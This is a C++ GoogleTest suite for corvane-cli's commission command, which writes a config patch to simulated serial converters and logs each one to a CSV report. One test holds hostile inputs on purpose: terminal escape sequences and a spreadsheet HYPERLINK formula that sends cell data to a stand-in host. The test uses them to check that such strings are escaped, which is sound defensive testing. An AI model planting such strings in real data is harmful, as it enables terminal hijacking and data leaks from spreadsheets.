// corvane-cli commission: converters plugged in one after the other and
// together, pulled during the write and plugged in again, against
// torvik-sim children on real pseudo-terminals. A plugged-in adapter is a
// link to a simulator's terminal appearing in a made-up /dev (the command's
// folders of devices, by-id names, sysfs and udev records are those of a
// temporary tree); the command runs in a thread of the test, or as the
// program itself where signals end it.
#include <gtest/gtest.h>
#include <pthread.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <limits>
#include <mutex>
#include <optional>
#include <regex>
#include <sstream>
#include <thread>

#include "backgroundprocess.h"
#include "clisim.h"
#include "commissionreport.h"
#include "corvaneversion.h"
#include "filesizelimit.h"
#include "portstate.h"
#include "printabletext.h"
#include "serialcomm.h"
#include "smalldisk.h"
#include "waituntil.h"

namespace corvane {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using test::CliRun;
using test::CliSimTest;
using test::Contains;
using test::kReadRequestTrace;
using test::kWriteRequestTrace;
using test::Lines;
using test::RecordOf;
using test::SimProcess;
using test::WaitUntil;

constexpr const char* kPatch = "[CORVANE]\nTranSpace=5\nCanID=00 00 01 23\n";
const std::string kReportHeader = CommissionReportHeader();

// A stream the command writes from its threads while the test reads it.
class SharedText : public std::streambuf {
 public:
  std::string Text() const {
    const std::lock_guard<std::mutex> lock(m_mutex);
    return m_text;
  }

 protected:
  int_type overflow(int_type c) override {
    if (!traits_type::eq_int_type(c, traits_type::eof())) {
      const std::lock_guard<std::mutex> lock(m_mutex);
      m_text.push_back(traits_type::to_char_type(c));
    }
    return traits_type::not_eof(c);
  }
  std::streamsize xsputn(const char* s, std::streamsize n) override {
    const std::lock_guard<std::mutex> lock(m_mutex);
    m_text.append(s, static_cast<std::size_t>(n));
    return n;
  }

 private:
  mutable std::mutex m_mutex;
  std::string m_text;
};

// The command running in a thread of the test until it ends by itself
// (--count).
class CommissionRun {
 public:
  CommissionRun(const std::vector<std::string>& args, CliEnvironment environment,
                const std::string& input = {})
      : m_environment(std::move(environment)), m_in(input) {
    m_thread = std::thread([this, args] {
      const int code = RunCli(args, {m_outStream, m_errStream, m_in}, m_environment);
      m_code.store(code);
    });
  }
  // A run a failed test left waiting is stopped as Ctrl-C would stop it:
  // the signal goes to the command's own thread, which holds it back.
  ~CommissionRun() {
    if (!WaitUntil([&] { return Ended(); }, 1000ms))
      ::pthread_kill(m_thread.native_handle(), SIGTERM);
    m_thread.join();
  }

  std::string Out() const { return m_out.Text(); }
  std::string Err() const { return m_err.Text(); }

  // True once the command has begun to watch.
  bool WaitUntilWatching() {
    return WaitUntil([&] { return Contains(Err(), "waiting for converters") || Ended(); },
                     5000ms) &&
           !Ended();
  }
  bool WaitForOut(const std::string& text, std::chrono::milliseconds limit = 15000ms) {
    return WaitUntil([&] { return Contains(Out(), text); }, limit);
  }
  bool Ended() const { return m_code.load() >= 0; }
  // The exit status; -1 when it has not ended within the limit.
  int Wait(std::chrono::milliseconds limit = 20000ms) {
    WaitUntil([&] { return Ended(); }, limit);
    return m_code.load();
  }

 private:
  CliEnvironment m_environment;
  SharedText m_out, m_err;
  std::ostream m_outStream{&m_out}, m_errStream{&m_err};
  std::istringstream m_in;
  std::atomic<int> m_code{-1};
  std::thread m_thread;
};

// The fields of a report row, read back with the quoting undone.
std::vector<std::string> CsvFields(const std::string& line) {
  std::vector<std::string> fields(1);
  bool quoted = false;
  for (std::size_t i = 0; i < line.size(); ++i) {
    const char c = line[i];
    if (quoted && c == '"' && i + 1 < line.size() && line[i + 1] == '"') {
      fields.back() += '"';
      ++i;
    } else if (c == '"') {
      quoted = !quoted;
    } else if (c == ',' && !quoted) {
      fields.emplace_back();
    } else {
      fields.back() += c;
    }
  }
  return fields;
}

struct ReportRow {
  std::string time, device, byId, usbId, usbSerial, model, result, before, after, durationMs,
      version;
};

std::vector<ReportRow> ReportRows(const std::string& path) {
  std::vector<ReportRow> rows;
  const std::vector<std::string> lines = Lines(test::FileText(path));
  for (std::size_t i = 1; i < lines.size(); ++i) {
    const std::vector<std::string> f = CsvFields(lines[i]);
    EXPECT_EQ(f.size(), 11u) << lines[i];
    if (f.size() != 11u) continue;
    rows.push_back({f[0], f[1], f[2], f[3], f[4], f[5], f[6], f[7], f[8], f[9], f[10]});
  }
  return rows;
}

// The block a converter holds, as `read` prints it.
class CommissionTest : public CliSimTest {
 protected:
  void SetUp() override {
    CliSimTest::SetUp();
    fs::create_directories(m_dir / "dev/serial/by-id");
    fs::create_directories(m_dir / "sys");
    // No udev here unless a test makes its records.
    m_roots.udevDataDir = m_dir / "udev";
  }

  std::unique_ptr<CommissionRun> Commission(std::vector<std::string> args,
                                            const std::string& input = kPatch) {
    args.insert(args.begin(), {"commission", "-"});
    return std::make_unique<CommissionRun>(args, CliEnvironment{&m_map, m_roots, m_locks.Path()},
                                           input);
  }

  // Plugs a converter in: its terminal appears in the made-up /dev.
  std::string Plug(const std::string& name, const SimProcess& sim) {
    return m_dir.Link("dev/" + name, sim.PtyPath());
  }
  void Pull(const std::string& name) { fs::remove(m_dir / ("dev/" + name)); }

  // What `write` makes of the same file on a converter that held `block`.
  std::string WrittenByWrite(const std::string& block, const std::string& file = kPatch) {
    SimProcess& reference = StartTracedSim({"--block", block}, false);
    const CliRun written = Cli({"write", "-", "--port", reference.PtyPath()}, file);
    EXPECT_EQ(written.code, kExitOk) << written.err;
    return Cli({"read", "--port", reference.PtyPath()}).out;
  }

  std::string Holds(const SimProcess& sim) { return Cli({"read", "--port", sim.PtyPath()}).out; }

  const std::string m_report = m_dir / "line3.csv";
};

const std::vector<std::string> kBlocks = {
    "06 08 01 00 0A 01 1C 01 00 00 00 00 FF FF FF FF 01 00 02 00 00 00 00 00 00 00 01 00",
    test::kOtherBlock,
    "06 08 01 00 04 03 1C 01 00 00 00 00 FF FF FF FF 03 02 02 00 00 00 00 00 00 00 01 00",
};

TEST_F(CommissionTest, WorksEachConverterAsItIsPluggedInAndReportsIt) {
  std::vector<SimProcess*> sims;
  for (const std::string& block : kBlocks) sims.push_back(&StartTracedSim({"--block", block}));
  const auto run = Commission({"--count", "3", "--report", m_report});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();

  for (std::size_t n = 0; n < sims.size(); ++n) {
    const std::string name = "ttyUSB" + std::to_string(n);
    Plug(name, *sims[n]);
    ASSERT_TRUE(run->WaitForOut(name + ": ")) << run->Out() << run->Err();
  }
  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();

  const std::regex line(R"(ttyUSB(\d): written and verified in \d+\.\d s - unplug it)");
  const std::vector<std::string> out = Lines(run->Out());
  ASSERT_EQ(out.size(), 4u) << run->Out();
  for (std::size_t n = 0; n < 3; ++n) {
    std::smatch m;
    EXPECT_TRUE(std::regex_match(out[n], m, line)) << out[n];
    EXPECT_EQ(m[1], std::to_string(n)) << "plugged in one after the other";
  }
  EXPECT_EQ(out[3], "Summary: 3 converters worked: 3 ok, 0 failed");
  // A bell per converter, beside the notice that it waits.
  const std::string err = run->Err();
  EXPECT_EQ(std::count(err.begin(), err.end(), '\a'), 3) << err;

  // Each converter got exactly the block that write gives it.
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 3u);
  EXPECT_EQ(Lines(test::FileText(m_report)).front(), kReportHeader);
  for (std::size_t n = 0; n < 3; ++n) {
    SCOPED_TRACE(n);
    const std::string holds = Holds(*sims[n]);
    EXPECT_EQ(holds, WrittenByWrite(kBlocks[n]));
    EXPECT_NE(holds, RecordOf(kBlocks[n])) << "the patch changed nothing";
    const ReportRow& row = rows[n];
    EXPECT_TRUE(
        std::regex_match(row.time, std::regex(R"(\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d[+-]\d\d:\d\d)")))
        << row.time;
    EXPECT_EQ(row.device, m_dir / ("dev/ttyUSB" + std::to_string(n)));
    EXPECT_EQ(row.byId, "");
    EXPECT_EQ(row.usbId, "");
    EXPECT_EQ(row.usbSerial, "");
    EXPECT_EQ(row.model, "TORVIK-A");
    EXPECT_EQ(row.result, "written and verified");
    EXPECT_EQ(row.before, kBlocks[n]);
    EXPECT_EQ(RecordOf(row.after), holds);
    EXPECT_GE(std::stoi(row.durationMs), 0);
    EXPECT_EQ(row.version, kVersion);
  }
}

TEST_F(CommissionTest, TheReportGetsItsHeaderOnlyWhenNewAndEachRunAppends) {
  for (const char* model : {"A", "B"}) {
    SCOPED_TRACE(model);
    SimProcess& sim = StartTracedSim({"--model", model});
    const auto run = Commission({"--count", "1", "--model", model, "--report", m_report});
    ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
    Plug(std::string("ttyACM") + model, sim);
    EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
  }
  const std::vector<std::string> lines = Lines(test::FileText(m_report));
  EXPECT_EQ(std::count(lines.begin(), lines.end(), kReportHeader), 1);
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].model, "TORVIK-A");
  EXPECT_EQ(rows[1].model, "TORVIK-B");
}

TEST_F(CommissionTest, DevicesPresentAtTheStartAreLeftAloneUnlessAsked) {
  SimProcess& present = StartTracedSim({});
  SimProcess& arriving = StartTracedSim({});
  Plug("ttyUSB0", present);
  {
    const auto run = Commission({"--count", "1"});
    ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
    Plug("ttyUSB1", arriving);
    EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
    EXPECT_TRUE(Contains(run->Out(), "ttyUSB1: written and verified")) << run->Out();
    EXPECT_FALSE(Contains(present.Stderr(), kReadRequestTrace)) << present.Stderr();
  }
  const auto run = Commission({"--count", "2", "--include-present"});
  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
  EXPECT_TRUE(Contains(run->Out(), "ttyUSB0: written and verified")) << run->Out();
  EXPECT_TRUE(Contains(run->Out(), "ttyUSB1: written and verified")) << run->Out();
}

TEST_F(CommissionTest, AdaptersPluggedInTogetherAreWorkedAtOnce) {
  std::vector<SimProcess*> sims;
  for (const std::string& block : kBlocks)
    sims.push_back(&StartTracedSim({"--block", block, "--delay", "400", "--trace-monotonic"}));
  const auto run = Commission({"--count", "3"});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  for (std::size_t n = 0; n < sims.size(); ++n) Plug("ttyUSB" + std::to_string(n), *sims[n]);
  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
  // Every converter had its read request before any had its write: one
  // after the other, the second would only start once the first had been
  // written and read back.
  long long firstWrite = std::numeric_limits<long long>::max();
  std::vector<long long> reads;
  for (const SimProcess* sim : sims) {
    const std::vector<test::TraceLine> trace = test::ParseTrace(sim->Stderr());
    reads.push_back(test::FirstInTrace(trace, kReadRequestTrace).value_or(-1));
    firstWrite = std::min(firstWrite, test::FirstInTrace(trace, kWriteRequestTrace).value_or(-1));
  }
  for (const long long read : reads) {
    EXPECT_GE(read, 0);
    EXPECT_LT(read, firstWrite);
  }
  for (std::size_t n = 0; n < sims.size(); ++n)
    EXPECT_EQ(Holds(*sims[n]), WrittenByWrite(kBlocks[n]));
}

TEST_F(CommissionTest, WaitsForUdevThenNamesTheAdapterByIdWithItsUsbNumbers) {
  fs::create_directories(m_roots.udevDataDir);
  SimProcess& sim = StartTracedSim({});
  const auto run = Commission({"--count", "1", "--report", m_report});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  const std::string device = Plug("ttyUSB0", sim);

  // udev has not set the device up yet: the tool waits for it.
  EXPECT_FALSE(WaitUntil([&] { return Contains(sim.Stderr(), kReadRequestTrace); }, 300ms))
      << "opened before udev was done with it";
  // What udev makes: the stable name, then its record of the device; the
  // kernel's sysfs has the USB device above the tty.
  const std::string usb = m_dir / "sys/devices/pci0000:00/usb1/1-2";
  m_dir.Write("sys/devices/pci0000:00/usb1/1-2/idVendor", "0403\n");
  m_dir.Write("sys/devices/pci0000:00/usb1/1-2/idProduct", "6001\n");
  m_dir.Write("sys/devices/pci0000:00/usb1/1-2/serial", "A12345\n");
  fs::create_directories(usb + "/1-2:1.0/ttyUSB0");
  m_dir.Link("sys/ttyUSB0/device", usb + "/1-2:1.0/ttyUSB0");
  const std::string byId =
      m_dir.Link("dev/serial/by-id/usb-FTDI_FT232R_USB_UART_A12345-if00-port0", "../../ttyUSB0");
  struct stat info {};
  ASSERT_EQ(::stat(device.c_str(), &info), 0);
  m_dir.Write(
      "udev/c" + std::to_string(major(info.st_rdev)) + ":" + std::to_string(minor(info.st_rdev)),
      "I:1\nE:ID_SERIAL_SHORT=A12345\n");

  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
  EXPECT_TRUE(
      std::regex_match(Lines(run->Out()).front(),
                       std::regex(R"(ttyUSB0 \(usb-FTDI_FT232R_USB_UART_A12345-if00-port0\): )"
                                  R"(written and verified in \d+\.\d s - unplug it)")))
      << run->Out();
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0].device, device);
  EXPECT_EQ(rows[0].byId, byId);
  EXPECT_EQ(rows[0].usbId, "0403:6001");
  EXPECT_EQ(rows[0].usbSerial, "A12345");
}

// Names and USB strings are whatever the adapter's maker, a udev rule or
// whoever made the device put there. The technician's terminal shows them
// with their control characters escaped and a runaway name cut; the report
// keeps them whole, escaped, and a serial number that a spreadsheet would
// run as a formula shows there as text.
TEST_F(CommissionTest, HostileNamesAndUsbStringsAreShownNeverObeyed) {
  const std::string hostile = "ttyUSB0\x1B[2J\x1B]0;owned\a";
  const std::string formula = "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")";
  const std::string byIdName = "usb-\x1B]0;title\a_@SUM(1+1)-if00-port0";
  const std::string longName = "ttyUSB1" + std::string(240, 'x');
  SimProcess& first = StartTracedSim({});
  SimProcess& second = StartTracedSim({});
  const std::string usb = m_dir / "sys/devices/usb1/1-2";
  m_dir.Write("sys/devices/usb1/1-2/idVendor", "0403\n");
  m_dir.Write("sys/devices/usb1/1-2/idProduct", "6001\n");
  m_dir.Write("sys/devices/usb1/1-2/serial", formula + "\n");
  fs::create_directories(usb + "/1-2:1.0/tty");
  m_dir.Link("sys/" + hostile + "/device", usb + "/1-2:1.0/tty");
  m_dir.Link("dev/serial/by-id/" + byIdName, "../../" + hostile);

  const auto run = Commission({"--count", "2", "--report", m_report});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  const std::string device = Plug(hostile, first);
  ASSERT_TRUE(run->WaitForOut("\n")) << run->Out();
  Plug(longName, second);
  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();

  const std::string out = run->Out();
  EXPECT_EQ(out.find_first_of("\x1B\a"), std::string::npos) << out;
  const std::vector<std::string> lines = Lines(out);
  ASSERT_EQ(lines.size(), 3u) << out;
  EXPECT_TRUE(
      lines[0].starts_with("ttyUSB0\\x1B[2J\\x1B]0;owned\\x07 (usb-\\x1B]0;title\\x07_"
                           "@SUM(1+1)-if00-port0): written and verified in "))
      << lines[0];
  EXPECT_TRUE(lines[1].starts_with(longName.substr(0, kPrintableLimit) +
                                   "\xE2\x80\xA6: written and verified in "))
      << lines[1];

  const std::string report = test::FileText(m_report);
  EXPECT_EQ(report.find_first_of("\x1B\a"), std::string::npos) << report;
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].device, m_dir / "dev/ttyUSB0\\x1B[2J\\x1B]0;owned\\x07");
  EXPECT_EQ(rows[0].byId, m_dir / "dev/serial/by-id/usb-\\x1B]0;title\\x07_@SUM(1+1)-if00-port0");
  EXPECT_EQ(rows[0].usbId, "0403:6001");
  EXPECT_EQ(rows[0].usbSerial, "'" + formula);
  EXPECT_EQ(rows[1].device, m_dir / ("dev/" + longName)) << "kept whole in the report";
  EXPECT_EQ(device, m_dir / ("dev/" + hostile));
}

TEST_F(CommissionTest, PulledDuringTheWriteIsAFailedRowAndWorkedAgainWhenPluggedBack) {
  // Leaves its first writes unacknowledged, so that the write is still
  // under way when it is pulled.
  auto pulled = std::make_unique<SimProcess>();
  ASSERT_TRUE(pulled->Start({"--unacked-writes", "3", "--trace"}, true)) << pulled->Error();
  const auto run = Commission({"--count", "2", "--report", m_report});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  Plug("ttyUSB0", *pulled);
  ASSERT_TRUE(WaitUntil([&] { return Contains(pulled->Stderr(), kWriteRequestTrace); }, 10000ms))
      << pulled->Stderr() << run->Err();
  Pull("ttyUSB0");
  pulled->Stop();  // the adapter and the terminal behind it are gone
  ASSERT_TRUE(run->WaitForOut("ttyUSB0: failed: unplugged during write")) << run->Out();

  SimProcess& again = StartTracedSim({});
  Plug("ttyUSB0", again);
  EXPECT_EQ(run->Wait(), kExitCommunication) << run->Err();
  const std::vector<std::string> out = Lines(run->Out());
  ASSERT_EQ(out.size(), 3u) << run->Out();
  EXPECT_TRUE(std::regex_match(
      out[0], std::regex(R"(ttyUSB0: failed: unplugged during write after \d+\.\d s)")))
      << out[0];
  EXPECT_TRUE(std::regex_match(
      out[1], std::regex(R"(ttyUSB0: written and verified in \d+\.\d s - unplug it)")))
      << out[1];
  EXPECT_EQ(out[2], "Summary: 2 converters worked: 1 ok, 1 failed");
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].result, "unplugged during write");
  EXPECT_EQ(rows[0].before, kBlocks[0]) << "read before the write";
  EXPECT_EQ(rows[0].after, "");
  EXPECT_EQ(rows[1].result, "written and verified");
  EXPECT_EQ(Holds(again), WrittenByWrite(kBlocks[0]));
}

TEST_F(CommissionTest, ABusyAdapterIsTriedAgainForThreeSeconds) {
  // Held by someone else when it appears (ModemManager probing it, say),
  // free a moment later: worked.
  SimProcess& freed = StartTracedSim({});
  auto holder = std::make_unique<CSerialComm>();
  holder->SetLockDirectory(m_locks.Path());
  ASSERT_TRUE(holder->Open(freed.PtyPath()));
  const auto run = Commission({"--count", "2"});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  Plug("ttyUSB0", freed);
  EXPECT_FALSE(WaitUntil([&] { return !run->Out().empty(); }, 300ms)) << run->Out();
  holder->Close();
  ASSERT_TRUE(run->WaitForOut("ttyUSB0: written and verified")) << run->Out();

  // Held for good: a failed row once the three seconds are up.
  SimProcess& held = StartTracedSim({});
  ASSERT_TRUE(holder->Open(held.PtyPath()));
  const auto plugged = std::chrono::steady_clock::now();
  Plug("ttyUSB1", held);
  ASSERT_TRUE(run->WaitForOut("ttyUSB1: failed: ")) << run->Out();
  EXPECT_GE(std::chrono::steady_clock::now() - plugged, 3s);
  EXPECT_EQ(run->Wait(), kExitCommunication);
  EXPECT_TRUE(Contains(run->Out(), "ttyUSB1: failed: Invalid serial port! " +
                                       (m_dir / "dev/ttyUSB1") +
                                       " is busy: another program has it open ("))
      << run->Out();
  EXPECT_FALSE(Contains(held.Stderr(), kReadRequestTrace));
}

TEST_F(CommissionTest, AConverterThatDoesNotAnswerOrKeepTheBlockIsAFailedRow) {
  SimProcess& silent = StartTracedSim({"--silent"});
  SimProcess& forgetful = StartTracedSim({"--forget-writes"});
  const auto run = Commission({"--count", "2", "--report", m_report});
  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
  Plug("ttyUSB0", silent);
  Plug("ttyUSB1", forgetful);
  EXPECT_EQ(run->Wait(), kExitCommunication) << run->Err();
  EXPECT_TRUE(Contains(run->Out(), "ttyUSB0: failed: Communication Error! during read after "))
      << run->Out();
  EXPECT_TRUE(Contains(
      run->Out(), "ttyUSB1: failed: verify failed: 2 fields differ from what was written after "))
      << run->Out();
  EXPECT_TRUE(Contains(run->Err(), "ttyUSB1: TranSpace: wrote 5, converter holds 2\n"))
      << run->Err();
  EXPECT_TRUE(Contains(run->Out(), "Summary: 2 converters worked: 0 ok, 2 failed\n"));
  const std::vector<ReportRow> rows = ReportRows(m_report);
  ASSERT_EQ(rows.size(), 2u);
}

TEST_F(CommissionTest, AFileThatWriteRefusesRefusesTheStart) {
  struct Case {
    std::string file;
    std::vector<std::string> options;
    std::string says;
  };
  const Case cases[] = {
      {"[CORVANE]\nCanID=123\n", {}, "<stdin>:2: CanID=123 is not a four-byte hexadecimal value"},
      {"", {}, "holds no configuration"},
      {"[CORVANE]\nTranSpace=300\n",
       {"--strict", "--base", "factory"},
       "nothing written: 1 warning with --strict"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file);
    std::vector<std::string> args{"--report", m_report};
    args.insert(args.end(), c.options.begin(), c.options.end());
    const auto run = Commission(args, c.file);
    EXPECT_EQ(run->Wait(), kExitUsage);
    EXPECT_TRUE(Contains(run->Err(), c.says)) << run->Err();
    EXPECT_FALSE(Contains(run->Err(), "waiting for converters")) << run->Err();
    EXPECT_FALSE(fs::exists(m_report)) << "nothing written";
  }
}

TEST_F(CommissionTest, AReportThatCannotBeAppendedToRefusesTheStart) {
  for (const std::string& report : {m_dir / "missing/line3.csv", m_dir.Path()}) {
    SCOPED_TRACE(report);
    const auto run = Commission({"--report", report});
    EXPECT_EQ(run->Wait(), kExitUsage);
    EXPECT_TRUE(Contains(run->Err(), "corvane-cli: ")) << run->Err();
    EXPECT_TRUE(Contains(run->Err(), report)) << run->Err();
    EXPECT_FALSE(Contains(run->Err(), "waiting for converters")) << run->Err();
  }
}

TEST_F(CommissionTest, OptionsItTakesAndRefuses) {
  EXPECT_EQ(Cli({"commission"}).code, kExitUsage);
  const CliRun zero = Cli({"commission", "-", "--count", "0"}, kPatch);
  EXPECT_EQ(zero.code, kExitUsage);
  EXPECT_EQ(Lines(zero.err).front(),
            "corvane-cli: --count takes a number of converters of at least 1, not '0'");
  for (const char* option : {"--port", "--jobs", "--verify", "--trace", "--probe"}) {
    const CliRun r = Cli({"commission", "-", option, "1"}, kPatch);
    EXPECT_EQ(r.code, kExitUsage) << option;
  }
  for (const char* option : {"--include-present", "--report", "--watch", "--count"}) {
    const CliRun r = Cli({"read", option, "2"});
    EXPECT_EQ(r.code, kExitUsage) << option;
    EXPECT_TRUE(Contains(r.err, std::string(option) + " goes only with commission")) << r.err;
  }
}

// The program itself, in a folder of its own (--watch), ended by a signal
// as a technician ends it.
class CommissionStopTest : public testing::Test {
 protected:
  void SetUp() override {
    if (::access(kLockDirectory, W_OK) != 0) GTEST_SKIP() << kLockDirectory << " is not writable";
    fs::create_directories(m_dir / "watched");
  }

  SimProcess& StartSim(const std::vector<std::string>& args) {
    m_sims.push_back(std::make_unique<SimProcess>());
    std::vector<std::string> traced = args;
    traced.push_back("--trace");
    EXPECT_TRUE(m_sims.back()->Start(traced, true)) << m_sims.back()->Error();
    return *m_sims.back();
  }

  // The program on the watched folder, its rows going to `report`; with
  // `fileSizeLimit` it runs under that limit (ulimit -f), SIGXFSZ ignored.
  std::unique_ptr<test::BackgroundProcess> StartCommission(
      std::string report = {}, std::optional<rlim_t> fileSizeLimit = std::nullopt) {
    if (report.empty()) report = m_dir / "line3.csv";
    const std::string file = m_dir.Write("line3.ini", kPatch);
    auto cli = std::make_unique<test::BackgroundProcess>();
    {
      // The child keeps the limit and the ignored signal; the test drops both.
      std::optional<test::FileSizeLimit> limit;
      if (fileSizeLimit) limit.emplace(*fileSizeLimit);
      EXPECT_TRUE(cli->Start(
          {CORVANE_CLI_PATH, "commission", file, "--watch", m_dir / "watched", "--report", report},
          {"XDG_CONFIG_HOME=" + (m_dir / "config")}))
          << cli->Error();
    }
    EXPECT_TRUE(
        WaitUntil([&] { return Contains(cli->Output(), "waiting for converters"); }, 5000ms))
        << cli->Output();
    return cli;
  }

  test::TempDir m_dir;
  std::vector<std::unique_ptr<SimProcess>> m_sims;
};

TEST_F(CommissionStopTest, CtrlCEndsTheExchangeUnderWayFreesThePortAndSumsUp) {
  SimProcess& silent = StartSim({"--silent"});
  const auto cli = StartCommission();
  m_dir.Link("watched/line-a", silent.PtyPath());
  ASSERT_TRUE(WaitUntil([&] { return Contains(silent.Stderr(), kReadRequestTrace); }, 5000ms))
      << cli->Output();
  ASSERT_TRUE(fs::exists(test::LockPathOf(silent.PtyPath())));

  cli->Signal(SIGINT);
  EXPECT_EQ(cli->WaitForExit(5s), kExitCommunication) << cli->Output();
  EXPECT_TRUE(Contains(cli->Output(), "line-a: failed: stopped during read after "))
      << cli->Output();
  EXPECT_TRUE(Contains(cli->Output(), "Summary: 1 converter worked: 0 ok, 1 failed\n"))
      << cli->Output();
  EXPECT_FALSE(fs::exists(test::LockPathOf(silent.PtyPath())));
  EXPECT_FALSE(test::ExclusiveFlag(silent.PtyPath()));
  EXPECT_EQ(ReportRows(m_dir / "line3.csv").at(0).result, "stopped during read");
}

TEST_F(CommissionStopTest, SigtermAfterGoodConvertersEndsWithStatusZero) {
  const auto idle = StartCommission();
  idle->Signal(SIGTERM);
  EXPECT_EQ(idle->WaitForExit(5s), kExitOk) << idle->Output();
  EXPECT_TRUE(Contains(idle->Output(), "Summary: 0 converters worked: 0 ok, 0 failed\n"))
      << idle->Output();

  SimProcess& good = StartSim({});
  const auto cli = StartCommission();
  m_dir.Link("watched/line-b", good.PtyPath());
  ASSERT_TRUE(
      WaitUntil([&] { return Contains(cli->Output(), "line-b: written and verified"); }, 10000ms))
      << cli->Output();
  cli->Signal(SIGTERM);
  EXPECT_EQ(cli->WaitForExit(5s), kExitOk) << cli->Output();
  EXPECT_TRUE(Contains(cli->Output(), "Summary: 1 converter worked: 1 ok, 0 failed\n"))
      << cli->Output();
  EXPECT_EQ(ReportRows(m_dir / "line3.csv").size(), 1u);
}

// The report runs out of room while converters are being worked: the run
// stops at once with the reason, ends the exchange still under way, starts
// no other, and its summary names every converter the report lacks. The
// report keeps its whole rows and nothing of the one that did not fit.
enum class ReportRoom { FileSizeLimit, FullDisk };

class CommissionReportRoomTest : public CommissionStopTest,
                                 public testing::WithParamInterface<ReportRoom> {};

TEST_P(CommissionReportRoomTest, AReportOutOfRoomStopsTheRunAndNamesWhatItLacks) {
  test::SmallDisk disk(16 * 1024);
  const bool fullDisk = GetParam() == ReportRoom::FullDisk;
  if (fullDisk && !disk.Active()) GTEST_SKIP() << "no small disk can be mounted here";
  // Room for the first converter's row (about 300 bytes) but not for a
  // second: 450 bytes, at the end of the report's last page on the full
  // disk, below the limit otherwise.
  constexpr std::size_t kRoom = 450;
  const std::string report = fullDisk ? disk / "line3.csv" : m_dir / "line3.csv";
  CommissionRow earlier;
  earlier.result = "written and verified";
  std::string text = std::string(CommissionReportHeader()) + "\n";
  const std::size_t filled = 4096 - kRoom;
  earlier.model = std::string(filled - text.size() - FormatCommissionRow(earlier).size() - 1, 'x');
  text += FormatCommissionRow(earlier) + "\n";
  ASSERT_EQ(text.size(), filled);
  { std::ofstream(report, std::ios::binary) << text; }
  if (fullDisk) disk.FillUp();

  SimProcess& first = StartSim({});
  SimProcess& second = StartSim({});
  SimProcess& silent = StartSim({"--silent"});
  SimProcess& later = StartSim({});
  const auto cli =
      StartCommission(report, fullDisk ? std::nullopt : std::optional<rlim_t>(filled + kRoom));
  m_dir.Link("watched/line-a", first.PtyPath());
  ASSERT_TRUE(WaitUntil([&] { return Contains(cli->Output(), "line-a: written"); }, 10000ms))
      << cli->Output();
  // Together: the second's row does not fit while the silent one waits.
  m_dir.Link("watched/line-b", second.PtyPath());
  m_dir.Link("watched/line-c", silent.PtyPath());
  EXPECT_EQ(cli->WaitForExit(10s), kExitCommunication) << cli->Output();
  m_dir.Link("watched/line-d", later.PtyPath());

  const std::string out = cli->Output();
  const std::string reason = fullDisk ? "No space left on device" : "File too large";
  EXPECT_TRUE(Contains(out, "corvane-cli: cannot write the report " + report + ": " + reason +
                                "; commissioning stops: no converter is worked without its row\n"))
      << out;
  EXPECT_TRUE(Contains(out, "line-b: written and verified in ")) << out;
  EXPECT_TRUE(Contains(out, "line-c: failed: stopped during read after ")) << out;
  EXPECT_TRUE(Contains(out,
                       "Summary: 3 converters worked: 2 ok, 1 failed\n"
                       "Missing from the report " +
                           report + ": line-b, line-c\n"))
      << out;
  EXPECT_FALSE(Contains(later.Stderr(), kReadRequestTrace)) << "worked after the stop";

  const std::string kept = test::FileText(report);
  ASSERT_EQ(kept.substr(0, text.size()), text);
  const std::vector<std::string> rows = Lines(kept.substr(text.size()));
  ASSERT_EQ(rows.size(), 1u) << kept.substr(text.size());
  EXPECT_EQ(CsvFields(rows[0]).size(), 11u) << rows[0];
  EXPECT_TRUE(Contains(rows[0], "/watched/line-a,")) << rows[0];
  EXPECT_EQ(kept.back(), '\n');
}

INSTANTIATE_TEST_SUITE_P(Cases, CommissionReportRoomTest,
                         testing::Values(ReportRoom::FileSizeLimit, ReportRoom::FullDisk),
                         [](const testing::TestParamInfo<ReportRoom>& info) {
                           return info.param == ReportRoom::FullDisk ? "FullDisk" : "FileSizeLimit";
                         });

// A FIFO (or a device) named as the report refuses the start at once; the
// command never waits for a reader.
TEST_F(CommissionStopTest, AFifoAsTheReportIsRefusedAtOnce) {
  const std::string fifo = m_dir / "line3.csv";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const std::string file = m_dir.Write("line3.ini", kPatch);
  test::BackgroundProcess cli;
  ASSERT_TRUE(cli.Start(
      {CORVANE_CLI_PATH, "commission", file, "--watch", m_dir / "watched", "--report", fifo},
      {"XDG_CONFIG_HOME=" + (m_dir / "config")}))
      << cli.Error();
  EXPECT_EQ(cli.WaitForExit(10s), kExitUsage) << "waited on the FIFO";
  EXPECT_EQ(cli.Output(), "corvane-cli: the report " + fifo + " is a FIFO, not a regular file\n");
}

}  // namespace
}  // namespace corvane
